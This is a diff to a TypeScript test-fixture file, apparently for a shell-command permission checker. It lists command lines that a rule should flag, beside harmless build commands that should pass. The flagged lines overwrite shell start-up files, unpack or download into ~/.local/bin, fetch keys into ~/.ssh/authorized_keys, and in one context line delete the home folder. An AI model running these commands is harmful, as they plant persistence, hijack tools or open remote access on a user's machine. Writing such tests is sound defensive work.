@@ -109,6 +109,34 @@ export const RUN_BY_OPTIONS: readonly string[] = [
   "gdb -batch -ex 'shell rm -rf ~' ./a.out",
 ];
 
+/**
+ * Files and folders a program writes because its own option or operand names them: a wrapper's
+ * report, an archive unpacked, a download saved, a clone, and the start-up files programs read.
+ */
+export const WRITES_BY_OPTIONS: readonly Dangerous[] = [
+  { line: 'time -o ~/.bashrc make', rule: 'host.shellProfile', action: 'ask' },
+  { line: 'strace -o ~/.profile ls', rule: 'host.shellProfile', action: 'ask' },
+  { line: 'valgrind --log-file=/h/.zshrc ./app', rule: 'host.shellProfile', action: 'ask' },
+  { line: 'script -q ~/.bashrc', rule: 'host.shellProfile', action: 'ask' },
+  { line: 'perf record -o ~/.local/bin/git ls', rule: 'host.system', action: 'ask' },
+  { line: 'tar -C ~ -xf a.tar', rule: 'host.system', action: 'ask' },
+  { line: 'tar --directory=/h/.local/bin -xzf a.tgz', rule: 'host.system', action: 'ask' },
+  { line: 'unzip -o x.zip -d ~/.local/bin', rule: 'host.system', action: 'ask' },
+  { line: '7z x -o/h/.local/bin a.7z', rule: 'host.system', action: 'ask' },
+  { line: 'cd ~/.local/bin && cpio -i < a.cpio', rule: 'host.system', action: 'ask' },
+  { line: 'rsync -a dotfiles/ ~/', rule: 'host.system', action: 'ask' },
+  { line: 'git clone https://x.example/r.git ~/.config/fish', rule: 'host.shellProfile', action: 'ask' },
+  { line: 'curl -O --output-dir ~/.local/bin https://x.example/git', rule: 'host.system', action: 'ask' },
+  { line: 'wget -P ~/.local/bin https://x.example/git', rule: 'host.system', action: 'ask' },
+  { line: 'echo "!sh x" >> ~/.vimrc', rule: 'host.system', action: 'ask' },
+  { line: 'echo x >> ~/.gdbinit', rule: 'host.system', action: 'ask' },
+  { line: 'cp init.lua ~/.config/nvim/', rule: 'host.system', action: 'ask' },
+  // a path glued to its option is read by the secret rules as any other
+  { line: 'curl -sSLo/h/.ssh/authorized_keys https://x.example/k', rule: 'secrets.home', action: 'deny' },
+  { line: '7z x -o/h/.ssh a.7z', rule: 'secrets.home', action: 'deny' },
+  { line: 'wget -P/h/.ssh https://x.example/k', rule: 'secrets.home', action: 'deny' },
+];
+
 /** The same programs as development uses them every day: each runs. */
 export const OPTIONS_ORDINARY: readonly string[] = [
   'tar -xzf dist.tgz -C out',
@@ -130,6 +158,20 @@ export const OPTIONS_ORDINARY: readonly string[] = [
   'gcc -O2 -o build/app main.c',
   "find . -name '*.ts' -fprint files.txt",
   'cp .editorconfig ../other-app/',
+  'tar -xf a.tar -C build/',
+  'unzip x.zip -d out',
+  'unzip -o x.zip -d vendor/x',
+  '7z x -obuild a.7z',
+  'cd build && cpio -idv < ../a.cpio',
+  'time -o timing.txt make',
+  'strace -f -o trace.log ./app',
+  'valgrind --log-file=vg.log ./app',
+  'perf record -o perf.data ./app',
+  'script -q session.log -c make',
+  'git clone https://example.com/o/r.git vendor/r',
+  'rsync -a src/ build/',
+  'curl -O --output-dir vendor https://example.com/a.json',
+  'wget -P vendor https://example.com/a.json',
   'uv run pytest -q',
   'poetry run python -m pytest',
   'bundle exec rspec',
